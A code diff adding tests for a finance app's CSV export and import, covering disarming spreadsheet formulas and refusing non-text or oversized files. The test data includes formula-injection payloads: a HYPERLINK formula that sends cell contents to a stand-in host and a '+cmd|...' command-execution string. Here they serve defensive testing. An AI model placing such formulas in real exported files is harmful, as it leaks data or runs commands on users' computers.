@@ -1,6 +1,9 @@
 import { openLedger, type Ledger } from '../../database/__tests__/ledger_fixture';
+import { FormatException } from '../../errors';
 import type { Row } from '../../platform';
 import {
+  MAX_BYTES_CSV,
+  csvDemasiadoGrande,
   exportarMovimientosCsv,
   faltaEnMapeo,
   leerCsv,
@@ -185,6 +188,121 @@ describe('leerCsv', () => {
 
   it('reads the Windows-1252 characters that Latin-1 lacks', () => {
     expect(leerCsv(Uint8Array.from([0x61, 0x0a, 0x80, 0x35])).registros[0].campos).toEqual(['€5']);
+  });
+});
+
+describe('formulas in exported cells', () => {
+  /** The cells of an exported file's one movement, as written and as read back. */
+  function exportar(titulo: string, categoria = 'Comida', monto = 4500) {
+    const texto = exportarMovimientosCsv([
+      { fecha: '2026-03-15T10:20:00.000', titulo, categoria, tipo: 'gasto', monto },
+    ]);
+    const leido = leerCsv(utf8(texto));
+    return { linea: texto.split('\r\n')[1], campos: leido.registros[0].campos };
+  }
+
+  it.each([
+    [
+      '=HYPERLINK("http://x.example/?d="&A1;"Ver")',
+      `'=HYPERLINK(""http://x.example/?d=""&A1;""Ver"")`,
+    ],
+    ["+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', "'\r=1+1"],
+    // A text that already starts with an apostrophe before a formula keeps it.
+    ["'=1+1", "''=1+1"],
+    // Numbers are not formulas, and other texts stay as they are.
+    ['-4500', '-4500'],
+    ['+1,5', '+1,5'],
+    ["'hola", "'hola"],
+    ['Pan = 3', 'Pan = 3'],
+  ])('writes %p disarmed and reads it back as it was', (titulo, celda) => {
+    const { linea, campos } = exportar(titulo);
+    const escrita = linea.slice('15/03/2026;'.length, linea.lastIndexOf(';Comida;'));
+    expect(escrita.replace(/^"|"$/g, '')).toBe(celda);
+    expect(campos[1]).toBe(titulo);
+  });
+
+  it('disarms the category too and keeps the amount a number', () => {
+    const { linea, campos } = exportar('Pan', '=1+1', 4500);
+    expect(linea).toBe("15/03/2026;Pan;'=1+1;Gasto;-4500");
+    expect(campos).toEqual(['15/03/2026', 'Pan', '=1+1', 'Gasto', '-4500']);
+  });
+
+  it('takes the apostrophe off a bank file too, and reads the amount', () => {
+    const leido = leerCsv(utf8("Fecha;Concepto;Monto\n15/02/2026;'=Pago;'-4500\n"));
+    const revision = revisarImportacion(leido, sugerirMapeo(leido.encabezados), []);
+    expect(revision.nuevos).toMatchObject([{ titulo: '=Pago', monto: 4500, tipo: 'gasto' }]);
+  });
+});
+
+describe('files that are not CSV text', () => {
+  const refusal = (bytes: Uint8Array, nombre?: string) => {
+    try {
+      leerCsv(bytes, nombre);
+    } catch (error) {
+      expect(error).toBeInstanceOf(FormatException);
+      return (error as Error).message;
+    }
+    throw new Error('read without a refusal');
+  };
+
+  it.each([
+    [
+      'a NUL byte',
+      Uint8Array.from([...utf8('Fecha;Monto\n01/02/2026;5\n'), 0, 0x35]),
+      'línea 3',
+      'U+0000',
+    ],
+    // The start of a PNG image: bytes that are not UTF-8, which were read as Windows-1252.
+    [
+      'an image',
+      Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]),
+      'línea 2',
+      'U+001A',
+    ],
+    [
+      'a byte Windows-1252 leaves undefined',
+      Uint8Array.from([0x61, 0x3b, 0x62, 0x0a, 0x81, 0x3b, 0x35]),
+      'línea 2',
+      'U+0081',
+    ],
+    ['an escape in UTF-8 text', utf8('Fecha;Monto\n01/02/2026;\u001b[2J5\n'), 'línea 2', 'U+001B'],
+  ])('refuses %s, naming the line and the character', (_name, bytes, linea, codigo) => {
+    const motivo = refusal(bytes, 'extracto.csv');
+    expect(motivo).toContain('«extracto.csv» no es un archivo de texto');
+    expect(motivo).toContain(linea);
+    expect(motivo).toContain(codigo);
+  });
+
+  it('refuses UTF-16 with a way out', () => {
+    const utf16 = Uint8Array.from([
+      0xff,
+      0xfe,
+      ...Array.from('a;b\n', (c) => [c.charCodeAt(0), 0]).flat(),
+    ]);
+    expect(refusal(utf16)).toBe(
+      'El archivo está guardado en UTF-16. Guárdalo como «CSV UTF-8» en tu hoja de cálculo y elígelo de nuevo.',
+    );
+  });
+
+  it('reads a file that ends with the Ctrl-Z of old DOS programs', () => {
+    const leido = leerCsv(Uint8Array.from([...utf8('Fecha;Monto\r\n01/02/2026;5\r\n'), 0x1a]));
+    expect(leido.registros).toEqual([{ linea: 2, campos: ['01/02/2026', '5'] }]);
+  });
+
+  it(`refuses a file over ${MAX_BYTES_CSV / 1024 / 1024} MB, saying the limit`, () => {
+    const grande = new Uint8Array(MAX_BYTES_CSV + 1).fill(0x35);
+    expect(refusal(grande, 'todo.csv')).toBe(csvDemasiadoGrande(MAX_BYTES_CSV + 1, 'todo.csv'));
+    expect(csvDemasiadoGrande(90_000_000, 'todo.csv')).toBe(
+      '«todo.csv» ocupa 85,8 MB y solo se importan archivos CSV de hasta 10 MB. Exporta periodos más cortos e impórtalos uno a uno.',
+    );
+    // The limit itself is taken.
+    const justo = new Uint8Array(MAX_BYTES_CSV).fill(0x35);
+    justo.set(utf8('Fecha;Monto\n01/02/2026;'));
+    expect(leerCsv(justo).registros).toHaveLength(1);
   });
 });
 
